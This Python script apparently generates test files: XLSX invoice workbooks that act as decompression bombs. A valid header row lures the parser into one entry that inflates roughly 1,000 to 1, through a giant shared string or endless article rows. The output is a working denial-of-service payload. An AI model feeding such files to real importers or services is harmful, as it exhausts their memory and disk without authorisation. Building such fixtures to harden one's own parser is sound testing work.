#!/usr/bin/python3
"""Writes a small workbook with one entry that inflates far beyond what it weighs (deflate level
9 over repeated bytes gives about 1,000 to 1):

  shared-string  xl/sharedStrings.xml holds one string of MIB mebibytes of 'a', which the
                 second row of the sheet uses
  sheet          xl/worksheets/sheet1.xml holds header and article rows until it reaches MIB
                 mebibytes

The rest is a well-formed invoice workbook (the importer's headers in the first row), so a reader
gets as far as the inflated entry. The large entry is streamed into the archive in 1 MiB pieces:
the generator stays small whatever MIB is. MIB must stay under 2048 (no ZIP64 entry).

Usage: xlsx_bomb.py OUT.xlsx shared-string|sheet [MIB, default 1024]
"""
import sys
import zipfile

HEADERS = ["Referencia", "Código", "Articulo", "Nombre2", "Lote", "Cantidad", "Precio", "Dto%",
           "IVA", "Precio Final", "Subtotal"]
NS = 'xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"'
RNS = 'xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships"'
PIECE = 1 << 20

CONTENT_TYPES = """<?xml version="1.0" encoding="UTF-8" standalone="yes"?>
<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types">
<Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/>
<Default Extension="xml" ContentType="application/xml"/>
<Override PartName="/xl/workbook.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.sheet.main+xml"/>
<Override PartName="/xl/worksheets/sheet1.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.worksheet+xml"/>
<Override PartName="/xl/sharedStrings.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.sharedStrings+xml"/>
</Types>"""
ROOT_RELS = """<?xml version="1.0" encoding="UTF-8" standalone="yes"?>
<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">
<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/officeDocument" Target="xl/workbook.xml"/>
</Relationships>"""
WORKBOOK = f"""<?xml version="1.0" encoding="UTF-8" standalone="yes"?>
<workbook {NS} {RNS}><sheets><sheet name="Factura" sheetId="1" r:id="rId1"/></sheets></workbook>"""
WORKBOOK_RELS = """<?xml version="1.0" encoding="UTF-8" standalone="yes"?>
<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">
<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet" Target="worksheets/sheet1.xml"/>
<Relationship Id="rId2" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/sharedStrings" Target="sharedStrings.xml"/>
</Relationships>"""


def inline(ref, text):
    return f'<c r="{ref}" t="inlineStr"><is><t>{text}</t></is></c>'


def header_row():
    cells = "".join(inline(f"{chr(ord('A') + i)}1", h) for i, h in enumerate(HEADERS))
    return f'<row r="1">{cells}</row>'


ARTICLE_CELLS = (inline("A{r}", "VG100000") + inline("B{r}", "8412345678905") +
                 inline("C{r}", "Tornillo M6 inox") + '<c r="F{r}"><v>12</v></c>'
                 '<c r="G{r}"><v>0.35</v></c>')


def stream(f, head, body_piece, total, tail):
    """Writes head, then body_piece(n) pieces until total bytes in all, then tail."""
    written = len(head)
    f.write(head)
    n = 0
    while written < total - len(tail):
        piece = body_piece(n)
        f.write(piece)
        written += len(piece)
        n += 1
    f.write(tail)
    return written + len(tail)


def main():
    out, kind = sys.argv[1], sys.argv[2]
    mib = int(sys.argv[3]) if len(sys.argv) > 3 else 1024
    if kind not in ("shared-string", "sheet") or not 0 < mib < 2048:
        raise SystemExit(__doc__)
    total = mib << 20
    with zipfile.ZipFile(out, "w", zipfile.ZIP_DEFLATED, compresslevel=9) as z:
        z.writestr("[Content_Types].xml", CONTENT_TYPES)
        z.writestr("_rels/.rels", ROOT_RELS)
        z.writestr("xl/workbook.xml", WORKBOOK)
        z.writestr("xl/_rels/workbook.xml.rels", WORKBOOK_RELS)
        sheet_head = f'<?xml version="1.0" encoding="UTF-8" standalone="yes"?>\n<worksheet {NS}><sheetData>'
        sheet_tail = "</sheetData></worksheet>"
        if kind == "shared-string":
            z.writestr("xl/worksheets/sheet1.xml", sheet_head + header_row() +
                       '<row r="2"><c r="A2" t="s"><v>0</v></c><c r="F2"><v>1</v></c></row>' +
                       sheet_tail)
            a = b"a" * PIECE
            with z.open("xl/sharedStrings.xml", "w") as f:
                size = stream(f, f'<?xml version="1.0" encoding="UTF-8" standalone="yes"?>\n'
                              f'<sst {NS} count="1" uniqueCount="1"><si><t>'.encode(),
                              lambda n: a, total, b"</t></si></sst>")
        else:
            z.writestr("xl/sharedStrings.xml",
                       f'<?xml version="1.0" encoding="UTF-8" standalone="yes"?>\n'
                       f'<sst {NS} count="0" uniqueCount="0"/>')
            row = 2

            def rows(_):
                nonlocal row
                text = []
                for r in range(row, row + 4096):
                    text.append(f'<row r="{r}">' + ARTICLE_CELLS.format(r=r) + "</row>")
                row += 4096
                return "".join(text).encode()

            with z.open("xl/worksheets/sheet1.xml", "w") as f:
                size = stream(f, (sheet_head + header_row()).encode(), rows, total,
                              sheet_tail.encode())
    print(size)


if __name__ == "__main__":
    main()
